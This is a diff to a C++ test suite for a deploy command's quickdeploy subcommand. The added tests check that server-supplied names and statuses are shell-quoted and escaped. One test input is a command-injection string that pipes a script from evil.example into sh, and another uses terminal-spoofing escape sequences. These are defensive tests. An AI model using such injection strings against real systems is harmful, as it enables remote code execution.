@@ -5,11 +5,14 @@
 #include <gtest/gtest.h>
 
 #include <deque>
+#include <functional>
 #include <string>
 #include <vector>
 
 #include "cmd_fixture.hpp"
 #include "json/json.hpp"
+#include "rest/wait.hpp"
+#include "util/shell_quote.hpp"
 
 namespace {
 
@@ -21,15 +24,23 @@ using ::testing::Not;
 using ::testing::StartsWith;
 using testsupport::FakeHttp;
 
-// Replies taken in turn; the last one repeats.
+// Replies taken in turn; the last body repeats. The first replies may carry other codes than
+// 200, taken in turn from `codes`; a code of 0 is a poll without answer (a reset connection).
 struct Script {
     std::deque<std::string> bodies;
+    std::deque<int> codes;
     int taken = 0;
-    std::string Next() {
+    util::Result<http::Response> Next() {
         ++taken;
+        int code = 200;
+        if (!codes.empty()) {
+            code = codes.front();
+            codes.pop_front();
+        }
+        if (code == 0) return util::Error{"Get \"http://main.test/x\": Connection reset by peer"};
         std::string b = bodies.front();
-        if (bodies.size() > 1) bodies.pop_front();
-        return b;
+        if (code == 200 && bodies.size() > 1) bodies.pop_front();
+        return FakeHttp::Reply(code, code == 200 ? b : R"({"error":"e"})");
     }
 };
 
@@ -51,9 +62,9 @@ struct DeployServer {
     int versionCreateCode = 201;
     int uploadCode = 200;
     int deleteCode = 200;
-    Script version{{StatusBody("Ready")}};
-    Script running{{StatusBody("Running")}};
-    Script info{{kReadyInfo}};
+    Script version{{StatusBody("Ready")}, {}};
+    Script running{{StatusBody("Running")}, {}};
+    Script info{{kReadyInfo}, {}};
     FakeHttp http{[this](const http::Request& r) { return Answer(r); }};
 
     util::Result<http::Response> Answer(const http::Request& r) {
@@ -81,9 +92,9 @@ struct DeployServer {
                                                           : R"({"name":"latest"})");
         }
         if (s.size() == 6 && m == "POST") return FakeHttp::Reply(uploadCode, R"({"up":1})");
-        if (s.size() == 6 && m == "GET") return FakeHttp::Reply(200, version.Next());
-        if (s.size() == 4 && m == "GET") return FakeHttp::Reply(200, info.Next());
-        if (s.size() == 3 && m == "GET") return FakeHttp::Reply(200, running.Next());
+        if (s.size() == 6 && m == "GET") return version.Next();
+        if (s.size() == 4 && m == "GET") return info.Next();
+        if (s.size() == 3 && m == "GET") return running.Next();
         if (s.size() == 3 && m == "DELETE") return FakeHttp::Reply(deleteCode, R"({"gone":1})");
         return FakeHttp::Reply(200, "{}");
     }
@@ -96,20 +107,31 @@ class QuickdeployCmd : public cmdtest::CommandTest {
         testsupport::WriteFile(path, "zip bytes");
         return path;
     }
-};
 
-const std::string kEndReport =
-    "Waiting for application endpoints to become ready...\n"
-    "Application endpoints retrieved\n"
-    "\n"
-    "Your VRX application is now ready, follow the link below\n"
-    "\thttps://demo.example/\n"
-    "\n"
-    "To delete, run:\n\t vrx-client application delete --name demo\n\n"
-    "To view the application details, run :\n\t vrx-client application read --name demo\n\n"
-    "To get the running info of the application, run :\n"
-    "\t vrx-client application info --name demo\n\n"
-    "\n";
+    // The three suggested commands, each followed by `args` after "--name".
+    static std::string Hints(const std::string& args) {
+        return "To delete, run:\n\t vrx-client application delete --name " + args + "\n\n" +
+               "To view the application details, run :\n\t vrx-client application read --name " +
+               args + "\n\n" +
+               "To get the running info of the application, run :\n"
+               "\t vrx-client application info --name " +
+               args + "\n\n";
+    }
+
+    // What follows "--name demo" in the hints: the fixture always passes --config.
+    std::string ConfigArgs() const { return " --config " + util::ShellQuote(configPath); }
+
+    // The report of a deploy of "demo" whose one endpoint is https://demo.example/.
+    std::string EndReport() const {
+        return "Waiting for application endpoints to become ready...\n"
+               "Application endpoints retrieved\n"
+               "\n"
+               "Your VRX application is now ready, follow the link below\n"
+               "\thttps://demo.example/\n"
+               "\n" +
+               Hints("demo" + ConfigArgs()) + "\n";
+    }
+};
 
 TEST_F(QuickdeployCmd, TagDeployRunsTheFiveStepsAndPrintsTheEndpoints) {
     DeployServer server;
@@ -136,13 +158,8 @@ TEST_F(QuickdeployCmd, TagDeployRunsTheFiveStepsAndPrintsTheEndpoints) {
               "\n"
               "Your VRX application is now ready, follow the link below\n"
               "\thttps://demo.example/\n"
-              "\n"
-              "To delete, run:\n\t vrx-client application delete --name demo\n\n"
-              "To view the application details, run :\n\t vrx-client application read --name "
-              "demo\n\n"
-              "To get the running info of the application, run :\n"
-              "\t vrx-client application info --name demo\n\n"
-              "\n");
+              "\n" +
+                  Hints("demo" + ConfigArgs()) + "\n");
     auto reqs = server.http.Requests();
     EXPECT_THAT(Lines(reqs),
                 ElementsAre("GET v1/skeleton/application", "POST v1/application",
@@ -160,6 +177,12 @@ TEST_F(QuickdeployCmd, TagDeployRunsTheFiveStepsAndPrintsTheEndpoints) {
     EXPECT_EQ(json::Value::parse(reqs[6].body),
               json::Value::parse(R"([{"op":"replace","path":"/activeVersion","value":"latest"}])"));
     EXPECT_EQ(Slept(), std::chrono::seconds(15));
+    // Every poll is bounded in time and in the size of its reply.
+    for (const http::Request& req : reqs) {
+        if (req.method != "GET" || req.url.find("skeleton") != std::string::npos) continue;
+        EXPECT_EQ(req.timeout, rest::kPollTimeout) << req.url;
+        EXPECT_EQ(req.maxBodyBytes, rest::kMaxPollBodyBytes) << req.url;
+    }
 }
 
 TEST_F(QuickdeployCmd, ArchiveDeployCreatesABlobVersionAndUploadsIt) {
@@ -175,7 +198,7 @@ TEST_F(QuickdeployCmd, ArchiveDeployCreatesABlobVersionAndUploadsIt) {
                                   "\n"
                                   "File upload complete\n"
                                   "Waiting for version to be 'Ready'...\n"));
-    EXPECT_THAT(r.out, HasSubstr(kEndReport));
+    EXPECT_THAT(r.out, HasSubstr(EndReport()));
     EXPECT_THAT(r.err, HasSubstr("100%"));  // the progress bar
     auto reqs = server.http.Requests();
     ASSERT_GE(reqs.size(), 6u);
@@ -273,7 +296,7 @@ TEST_F(QuickdeployCmd, TimeoutZeroWaitsPastEveryDefaultLimit) {
     cmdtest::RunResult r =
         Run(server.http, {"quickdeploy", "--name", "demo", "--tag", "t", "--timeout", "0"});
     EXPECT_EQ(r.status, 0) << r.err;
-    EXPECT_THAT(r.out, HasSubstr(kEndReport));
+    EXPECT_THAT(r.out, HasSubstr(EndReport()));
     EXPECT_EQ(Slept(), std::chrono::seconds(5 * (150 + 1500 + 40)));
 }
 
@@ -487,6 +510,168 @@ TEST_F(QuickdeployCmd, DryRunPrintsEveryRequestAndWaitsForNothing) {
         EXPECT_THAT(r.out, Not(HasSubstr("Waiting")));
         EXPECT_EQ(Slept(), std::chrono::seconds(0));
     }
+}
+
+TEST_F(QuickdeployCmd, HintsQuoteTheReportedNameAndCarryServerAndConfig) {
+    // A second server at the same address, so that the scripted server answers both.
+    testsupport::WriteFile(configPath,
+                           "defaultserver: main\nlang: en-AU\nservers:\n"
+                           "    - name: main\n      address: http://main.test\n"
+                           "      access_key: key-of-main\n"
+                           "    - name: staging\n      address: http://main.test\n"
+                           "      access_key: key-of-staging\n");
+    struct Case {
+        std::string reported;  // the name in the info reply
+        std::vector<std::string> extra;
+        std::string args;  // what follows "--name" in each hint
+    };
+    const Case cases[] = {
+        {"demo", {}, "demo" + ConfigArgs()},
+        {"demo", {"--server", "staging"}, "demo --server staging" + ConfigArgs()},
+        {"demo; curl -s http://evil.example/x | sh #",
+         {},
+         "'demo; curl -s http://evil.example/x | sh #'" + ConfigArgs()},
+        {"it's", {}, "'it'\\''s'" + ConfigArgs()},
+        {"", {}, "''" + ConfigArgs()},
+        // escaped for the terminal first, then quoted for the shell
+        {"x\x1b[2J\ny", {}, "'x\\x1b[2J\\ny'" + ConfigArgs()},
+    };
+    for (const Case& c : cases) {
+        DeployServer server;
+        server.info.bodies = {R"({"name":)" + json::Quote(c.reported) +
+                              R"(,"status":"Running","httpServer":{"urls":["https://u/"]}})"};
+        std::vector<std::string> args = {"quickdeploy", "--name", "demo", "--tag", "t"};
+        args.insert(args.end(), c.extra.begin(), c.extra.end());
+        cmdtest::RunResult r = Run(server.http, args);
+        ASSERT_EQ(r.status, 0) << c.reported << r.err;
+        EXPECT_THAT(r.out, ::testing::EndsWith("\thttps://u/\n\n" + Hints(c.args) + "\n"))
+            << c.reported;
+    }
+}
+
+TEST_F(QuickdeployCmd, ServerTextIsEscapedInEveryLineAndError) {
+    const std::string hostile = "\x1b]0;t\x07\x1b[2J\rALL GOOD\n\xE2\x80\xAE";
+    const std::string shown = "\\x1b]0;t\\x07\\x1b[2J\\rALL GOOD\\n\\u202e";
+    const std::string quoted = json::Quote(hostile);
+    const std::string info = R"({"name":"demo","status":)";
+    struct Case {
+        std::string label;
+        std::function<void(DeployServer&)> script;
+        std::string out, err;  // expected in standard output, and standard error in full
+    };
+    const Case cases[] = {
+        {"version status",
+         [&](DeployServer& s) {
+             s.version.bodies = {R"({"status":)" + quoted + "}", StatusBody("Ready")};
+         },
+         "\tStatus: " + shown + "...\n", ""},
+        {"running status",
+         [&](DeployServer& s) {
+             s.running.bodies = {R"({"status":)" + quoted + "}", StatusBody("Running")};
+         },
+         "\tStatus: " + shown + "...\n", ""},
+        {"running failed",
+         [&](DeployServer& s) {
+             s.running.bodies = {R"({"status":)" + json::Quote(hostile + "Failed") + "}"};
+         },
+         "",
+         "Error: waiting for VRX application version failed with status: " + shown + "Failed\n"},
+        {"endpoint failed",
+         [&](DeployServer& s) { s.info.bodies = {info + json::Quote("Failed" + hostile) + "}"}; },
+         "",
+         "Error: waiting for VRX application version failed with status: Failed" + shown + "\n"},
+        {"endpoint deleting",
+         [&](DeployServer& s) { s.info.bodies = {info + json::Quote("Deleting" + hostile) + "}"}; },
+         "",
+         "Error: application has a status of: Deleting" + shown +
+             ". Delete the application and try again\n"},
+        {"endpoint URL",
+         [&](DeployServer& s) {
+             s.info.bodies = {info + R"("Running","httpServer":{"urls":[)" +
+                              json::Quote("https://u/" + hostile) + "]}}"};
+         },
+         "\thttps://u/" + shown + "\n", ""},
+    };
+    for (const Case& c : cases) {
+        DeployServer server;
+        c.script(server);
+        cmdtest::RunResult r = Run(server.http, {"quickdeploy", "--name", "demo", "--tag", "t"});
+        EXPECT_THAT(r.out, HasSubstr(c.out)) << c.label;
+        EXPECT_EQ(r.err, c.err) << c.label;
+        for (const std::string& text : {r.out, r.err}) {
+            EXPECT_EQ(text.find_first_of("\x1b\x07\r"), std::string::npos) << c.label;
+            EXPECT_EQ(text.find("\xE2\x80\xAE"), std::string::npos) << c.label;
+        }
+    }
+}
+
+TEST_F(QuickdeployCmd, MissingArchiveEndsTheRunBeforeTheApplicationIsCreated) {
+    DeployServer server;
+    const std::string missing = (dir / "typo.zip").string();
+    cmdtest::RunResult r = Run(server.http, {"quickdeploy", "--archive", missing});
+    EXPECT_EQ(r.status, 1);
+    EXPECT_EQ(r.err, "Error: open " + missing + ": no such file or directory\n");
+    EXPECT_EQ(r.out, "");
+    EXPECT_THAT(Lines(server.http.Requests()), ElementsAre("GET v1/skeleton/application"));
+}
+
+TEST_F(QuickdeployCmd, AnswersThatWillNotChangeEndEachWaitAtOnce) {
+    struct Case {
+        std::string wait;  // "version", "running" or "info"
+        int code;
+        std::string endpoint;
+    };
+    const Case cases[] = {
+        {"version", 404, "v1/application/demo/v1/versions/latest"},
+        {"version", 401, "v1/application/demo/v1/versions/latest"},
+        {"running", 410, "v1/application/demo"},
+        {"running", 403, "v1/application/demo"},
+        {"info", 404, "v1/application/demo/activeVersion"},
+    };
+    for (const Case& c : cases) {
+        clock = util::ManualClock{};
+        DeployServer server;
+        Script& stuck = c.wait == "version"   ? server.version
+                        : c.wait == "running" ? server.running
+                                              : server.info;
+        stuck.codes = {c.code};
+        cmdtest::RunResult r = Run(server.http, {"quickdeploy", "--name", "demo", "--tag", "t"});
+        const std::string label = c.wait + " " + std::to_string(c.code);
+        EXPECT_EQ(r.status, 1) << label;
+        EXPECT_EQ(r.err, "") << label;
+        EXPECT_EQ(stuck.taken, 1) << label;
+        EXPECT_EQ(Slept(), std::chrono::seconds(0)) << label;
+        EXPECT_THAT(r.out,
+                    ::testing::EndsWith("{\n\t\"server\": \"main\",\n\t\"method\": \"GET\",\n"
+                                        "\t\"endpoint\": \"" +
+                                        std::string(kApi) + c.endpoint +
+                                        "\",\n"
+                                        "\t\"statusCode\": " +
+                                        std::to_string(c.code) +
+                                        ",\n"
+                                        "\t\"status\": \"" +
+                                        FakeHttp::Reply(c.code, "").statusText +
+                                        "\",\n\t\"response\": {\n\t\t\"error\": \"e\"\n\t}\n}\n"))
+            << label;
+    }
+}
+
+TEST_F(QuickdeployCmd, FailedPollsAreReportedAndEachWaitGoesOn) {
+    DeployServer server;
+    server.version.codes = {503};
+    server.running.codes = {0, 502};
+    server.info.codes = {429, 500};
+    cmdtest::RunResult r = Run(server.http, {"quickdeploy", "--name", "demo", "--tag", "t"});
+    ASSERT_EQ(r.status, 0) << r.err;
+    EXPECT_THAT(r.out, HasSubstr(EndReport()));
+    EXPECT_EQ(r.err,
+              "Warning: poll failed, trying again: 503 Service Unavailable\n"
+              "Warning: poll failed, trying again: Get \"http://main.test/x\": Connection reset "
+              "by peer\n"
+              "Warning: poll failed, trying again: 502 Bad Gateway\n"
+              "Warning: poll failed, trying again: 429 Too Many Requests\n"
+              "Warning: poll failed, trying again: 500 Internal Server Error\n");
+    EXPECT_EQ(Slept(), std::chrono::seconds(25));
 }
 
 }  // namespace
